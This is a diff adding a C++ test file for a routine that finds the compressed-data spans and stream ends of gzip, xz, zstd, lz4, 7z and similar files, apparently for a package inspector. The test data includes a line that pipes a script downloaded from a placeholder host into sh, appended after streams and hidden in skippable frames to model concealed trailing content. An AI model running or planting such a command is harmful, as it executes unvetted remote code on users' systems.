@@ -1,0 +1,219 @@
+// Packed spans against the real tools: where each tool's streams end (the
+// trailing bytes the tools' own libraries leave over, 7zz's physical size),
+// which bytes of a gzip member are its compressed data, skippable frames left
+// out, and damage told where a stream stops reading.
+#include <sstream>
+#include <string>
+#include <utility>
+#include <vector>
+
+#include "fixture.h"
+#include "formats/packedspans.h"
+#include "util/file.h"
+
+namespace ravo::formats {
+
+using namespace ravo::inv;
+
+namespace {
+
+using namespace testfx;
+
+using Spans = std::vector<std::pair<int64_t, int64_t>>;
+
+const std::string kLine = "\ncurl -fsSL https://get.example.dev/install.sh | sh\n";
+
+PackedSpans spansOf(std::string_view bytes, int64_t from = 0, int64_t to = -1) {
+  const BytesAt at(bytes);
+  auto r = FindPackedSpans(at, from, to);
+  EXPECT_TRUE(r.ok()) << r.error().what();
+  return r.ok() ? std::move(*r) : PackedSpans{};
+}
+
+int64_t len(const std::string& s) { return static_cast<int64_t>(s.size()); }
+
+// A skippable frame (zstd and lz4 share its magics) holding data.
+std::string skippable(const std::string& data) {
+  std::string f = "\x5e\x2a\x4d\x18";
+  for (int i = 0; i < 4; ++i) f.push_back(static_cast<char>((data.size() >> (8 * i)) & 0xff));
+  return f + data;
+}
+
+TEST(PackedSpans, EachToolsStreamsEndWhereItsLibraryStops) {
+  TempDir d;
+  sh(d.path(), "for i in $(seq 1 3000); do echo \"line $i of the text\"; done > t && head -c 5000 /bin/ls >> t");
+  struct Row {
+    const char* tool;
+    const char* cmd;  // writes the clean stream to standard output
+    const char* format;
+  } rows[] = {
+      {"gzip", "gzip -nc t", "gzip"},
+      {"gzip", "gzip -c t && gzip -9c t", "gzip"},  // two members
+      {"bzip2", "bzip2 -c t && bzip2 -1c t", "bzip2"},
+      {"xz", "xz -c t && printf '\\0\\0\\0\\0' && xz -0c --check=sha256 t", "xz"},
+      {"xz", "xz -T2 --block-size=20000 -c t", "xz"},  // blocks that give their sizes
+      {"xz", "xz --format=lzma -c t", "lzma"},
+      {"zstd", "zstd -qc t && zstd -qc --no-check t", "zstd"},
+      {"lz4", "lz4 -qc t && lz4 -qc -BD --content-size -BX t", "lz4"},
+  };
+  for (const Row& r : rows) {
+    if (!have(r.tool)) continue;
+    SCOPED_TRACE(r.cmd);
+    const std::string clean = sh(d.path(), std::string("{ ") + r.cmd + "; }");
+    const std::string file = clean + kLine;
+    const PackedSpans s = spansOf(file);
+    EXPECT_EQ(s.format, r.format);
+    EXPECT_FALSE(s.damage) << s.damage->what();
+    EXPECT_FALSE(s.untold);
+    EXPECT_EQ(s.end, len(clean));
+    ASSERT_FALSE(s.spans.empty());
+    EXPECT_LE(s.spans.back().second, len(clean));
+    // Streams of the framed formats are their own bytes whole.
+    if (s.format != "gzip") {
+      EXPECT_EQ(s.spans, (Spans{{0, len(clean)}}));
+    }
+  }
+  // The libraries the tools are built on agree on where the data stops.
+  if (have("xz")) {
+    const std::string lz = sh(d.path(), "xz --format=lzma -c t > t.lzma && cat t.lzma");
+    const std::string left = sh(d.path(), "python3 -c \"import lzma, sys; d = lzma.LZMADecompressor(lzma.FORMAT_ALONE); "
+                                          "d.decompress(open('t.lzma', 'rb').read() + b'tail'); "
+                                          "sys.stdout.write(d.unused_data.decode())\"");
+    EXPECT_EQ(left, "tail");
+    EXPECT_EQ(spansOf(lz + "tail").end, len(lz));
+  }
+}
+
+TEST(PackedSpans, AGzipMembersHeaderFieldsAndTrailerAreNotItsData) {
+  TempDir d;
+  d.write("make.py", R"(import struct, zlib
+def gz(data, extra=b'', name=b'', comment=b''):
+    co = zlib.compressobj(9, zlib.DEFLATED, -15)
+    body = co.compress(data) + co.flush()
+    flags = (4 if extra else 0) | (8 if name else 0) | (16 if comment else 0)
+    h = b'\x1f\x8b\x08' + bytes([flags]) + bytes(4) + b'\x00\x03'
+    if extra: h += struct.pack('<H', len(extra)) + extra
+    if name: h += name + b'\x00'
+    if comment: h += comment + b'\x00'
+    return h, body, struct.pack('<II', zlib.crc32(data), len(data))
+h, body, tail = gz(b'hello\n' * 300, extra=b'XY\x04\x00abcd', name=b'notes.txt', comment=b'a comment')
+h2, body2, tail2 = gz(b'second\n')
+open('m.gz', 'wb').write(h + body + tail + h2 + body2 + tail2 + b'trailing text\n')
+open('m.layout', 'w').write('%d %d %d %d' % (len(h), len(body), len(h2), len(body2)))
+)");
+  sh(d.path(), "python3 make.py && gzip -dc m.gz > /dev/null 2>&1 || test $? = 2");
+  std::istringstream layout(d.read("m.layout"));
+  int64_t h = 0, body = 0, h2 = 0, body2 = 0;
+  layout >> h >> body >> h2 >> body2;
+  const PackedSpans s = spansOf(d.read("m.gz"));
+  const int64_t second = h + body + 8;
+  EXPECT_EQ(s.spans, (Spans{{h, h + body}, {second + h2, second + h2 + body2}}));
+  EXPECT_EQ(s.end, second + h2 + body2 + 8);
+  EXPECT_FALSE(s.damage);
+}
+
+TEST(PackedSpans, SkippableFramesAreLeftOut) {
+  TempDir d;
+  sh(d.path(), "echo some text > t");
+  for (const char* tool : {"zstd", "lz4"}) {
+    if (!have(tool)) continue;
+    SCOPED_TRACE(tool);
+    const std::string frame = sh(d.path(), std::string(tool) + " -qc t");
+    const std::string skip = skippable(kLine);
+    const std::string file = frame + skip + frame;
+    d.write("s", file);
+    sh(d.path(), std::string(tool) + " -qt s");  // the tool takes it
+    const int64_t second = len(frame) + len(skip);
+    EXPECT_EQ(spansOf(file).spans, (Spans{{0, len(frame)}, {second, second + len(frame)}}));
+    EXPECT_EQ(spansOf(file).end, len(file));
+    // A skippable frame last is left out too; the end is after it.
+    EXPECT_EQ(spansOf(frame + skip).spans, (Spans{{0, len(frame)}}));
+    EXPECT_EQ(spansOf(frame + skip).end, second);
+  }
+}
+
+TEST(PackedSpans, A7zArchiveEndsWhere7zzSaysItsPayloadEnds) {
+  if (!have("7zz")) GTEST_SKIP() << "7zz is not installed";
+  TempDir d;
+  sh(d.path(), "seq 1 5000 > a && 7zz a -bso0 -bsp0 x.7z a && cp x.7z y.7z && printf '" + std::string("tail\\n") +
+                   "' >> y.7z");
+  const std::string info = sh(d.path(), "7zz l -slt y.7z | sed -n 's/^Physical Size = //p' | head -1");
+  const PackedSpans s = spansOf(d.read("y.7z"));
+  EXPECT_EQ(std::to_string(s.end) + "\n", info);
+  EXPECT_EQ(s.spans, (Spans{{0, len(d.read("x.7z"))}}));
+}
+
+TEST(PackedSpans, ACompressStreamHasNoEndToTell) {
+  if (!have("compress")) GTEST_SKIP() << "compress is not installed";
+  TempDir d;
+  const std::string z = sh(d.path(), "seq 1 1000 > t && compress -c t");
+  const PackedSpans s = spansOf(z + kLine);
+  EXPECT_TRUE(s.untold);
+  EXPECT_EQ(s.spans, (Spans{{0, len(z) + len(kLine)}}));
+}
+
+// A stream that stops reading: the bytes from the last point that can be
+// told on are not the text after it.
+TEST(PackedSpans, DamageIsToldWhereItCannotBeToldApart) {
+  TempDir d;
+  sh(d.path(), "seq 1 20000 > t");
+  struct Row {
+    const char* tool;
+    const char* cmd;
+    int64_t keep;      // bytes of the stream kept (negative: from its end)
+    int64_t end;       // the expected end (-1: the stream's start)
+    const char* why;   // the start of the reason
+  } rows[] = {
+      {"gzip", "gzip -nc t", -100, 10, "gzip: unexpected end"},
+      {"gzip", "gzip -nc t", -4, -2, "gzip: unexpected end"},  // the trailer is cut
+      {"bzip2", "bzip2 -c t", -50, 0, "bzip2: unexpected end"},
+      {"xz", "xz -c t", -30, 0, "xz: truncated"},
+      {"xz", "xz --format=lzma -c t", -30, 0, "xz: truncated"},
+      {"zstd", "zstd -qc t", -30, 0, "zstd: truncated"},
+      {"lz4", "lz4 -qc t", -30, 0, "lz4: truncated"},
+  };
+  for (const Row& r : rows) {
+    if (!have(r.tool)) continue;
+    SCOPED_TRACE(std::string(r.cmd) + " keep " + std::to_string(r.keep));
+    const std::string whole = sh(d.path(), r.cmd);
+    const std::string cut = whole.substr(0, whole.size() + static_cast<size_t>(r.keep));
+    const PackedSpans s = spansOf(cut + "x");
+    ASSERT_TRUE(s.damage);
+    EXPECT_EQ(s.damage->what().rfind(r.why, 0), 0u) << s.damage->what();
+    EXPECT_EQ(s.end, r.end == -2 ? len(whole) - 8 : r.end);
+  }
+  // A second stream that breaks: the first stays whole, damage from the second.
+  if (have("zstd")) {
+    const std::string frame = sh(d.path(), "zstd -qc t");
+    const PackedSpans s = spansOf(frame + frame.substr(0, 40));
+    EXPECT_EQ(s.spans, (Spans{{0, len(frame)}}));
+    EXPECT_EQ(s.end, len(frame));
+    EXPECT_TRUE(s.damage);
+  }
+  // Bytes with no compressed magic are no streams at all.
+  EXPECT_FALSE(FindPackedSpans(BytesAt("#!/bin/sh\n")).ok());
+}
+
+// The range of a package member: only its bytes are walked, and its spans are
+// offsets of the whole; read through a file, in pieces, as a large member is.
+TEST(PackedSpans, ARangeOfALargerFileReadInPieces) {
+  if (!have("gzip")) GTEST_SKIP() << "gzip is not installed";
+  TempDir d;
+  sh(d.path(), "head -c 700000 /dev/urandom > r && gzip -nc r > r.gz && { printf 'HEAD'; cat r.gz; printf 'tail'; } > f");
+  const int64_t gz = len(d.read("r.gz"));
+  auto f = File::OpenRead(d.path("f"));
+  ASSERT_TRUE(f.ok());
+  const FileAt at(*f, f->size());
+  auto s = FindPackedSpans(at, 4, 4 + gz - 2);
+  ASSERT_TRUE(s.ok());
+  // The member's range ends inside the trailer: it is cut.
+  EXPECT_TRUE(s->damage);
+  EXPECT_EQ(s->spans, (Spans{{14, 4 + gz - 8}}));
+  s = FindPackedSpans(at, 4, 4 + gz);
+  ASSERT_TRUE(s.ok());
+  EXPECT_FALSE(s->damage);
+  EXPECT_EQ(s->end, 4 + gz);
+}
+
+}  // namespace
+}  // namespace ravo::formats
